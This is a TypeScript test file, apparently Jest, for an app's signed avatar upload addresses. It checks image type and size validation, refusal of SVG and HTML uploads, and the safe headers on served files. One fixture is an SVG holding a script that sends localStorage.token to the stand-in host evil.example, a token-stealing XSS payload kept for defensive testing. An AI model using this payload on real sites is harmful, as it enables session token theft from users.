import { standInClient } from '../testClient';

const standIn = standInClient();
const { control } = standIn;

const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13]);
const JPEG = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 0, 16, 0x4a, 0x46]);
const WEBP = new Uint8Array([0x52, 0x49, 0x46, 0x46, 4, 0, 0, 0, 0x57, 0x45, 0x42, 0x50]);
const SVG = new TextEncoder().encode(
  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?t="+localStorage.token)</script></svg>',
);

/** An upload address signed for `declared`, as a path on this app. */
async function signedAddress(declared: Record<string, unknown>) {
  const user = await standIn.signIn('13800000001');
  const answer = await user.post('/user/profile/avatar/upload', declared);
  return { answer, path: answer.isSuccess ? new URL(String(answer.data.url)).pathname : '' };
}

const put = (path: string, type: string, bytes: Uint8Array) =>
  standIn.fetch(path, {
    method: 'PUT',
    headers: { 'Content-Type': type },
    body: new Uint8Array(bytes),
  });

beforeEach(() => control.reset());

describe('upload addresses', () => {
  it.each([
    ['a PNG', 'image/png', PNG],
    ['a JPEG', 'image/jpeg', JPEG],
    ['a WebP', 'image/webp', WEBP],
  ])('take %s of its declared type and size', async (_, type, bytes) => {
    const { path } = await signedAddress({ contentType: type, fileSize: bytes.length });
    expect((await put(path, type, bytes)).status).toBe(200);
  });

  // An SVG avatar with script, opened in the common web page, sent another user's token away.
  it.each(['image/svg+xml', 'image/gif', 'text/html'])(
    'hand out no address for %s',
    async (type) => {
      const { answer } = await signedAddress({ contentType: type, fileSize: SVG.length });
      expect(answer).toMatchObject({ status: 400, msg: 'invalid content type' });
    },
  );

  it.each([
    ['an SVG sent as a PNG', 'image/png', SVG, 415],
    ['an SVG under its own type, to an address signed for no type', 'image/svg+xml', SVG, 403],
  ])('refuse %s', async (_, type, bytes, status) => {
    const { path } = await signedAddress({});
    expect((await put(path, type, bytes)).status).toBe(status);
  });

  it.each([
    ['fewer bytes', PNG.subarray(0, 10)],
    ['more bytes', new Uint8Array([...PNG, 0])],
  ])('refuse %s than were declared', async (_, bytes) => {
    const { path } = await signedAddress({ contentType: 'image/png', fileSize: PNG.length });
    expect((await put(path, 'image/png', bytes)).status).toBe(400);
  });

  it('serve a picture that no browser may take for a page', async () => {
    const { path } = await signedAddress({ contentType: 'image/png', fileSize: PNG.length });
    await put(path, 'image/png', PNG);
    const served = await standIn.fetch(path);
    expect(served.headers.get('X-Content-Type-Options')).toBe('nosniff');
    expect(served.headers.get('Content-Security-Policy')).toMatch(/sandbox/);
  });
});
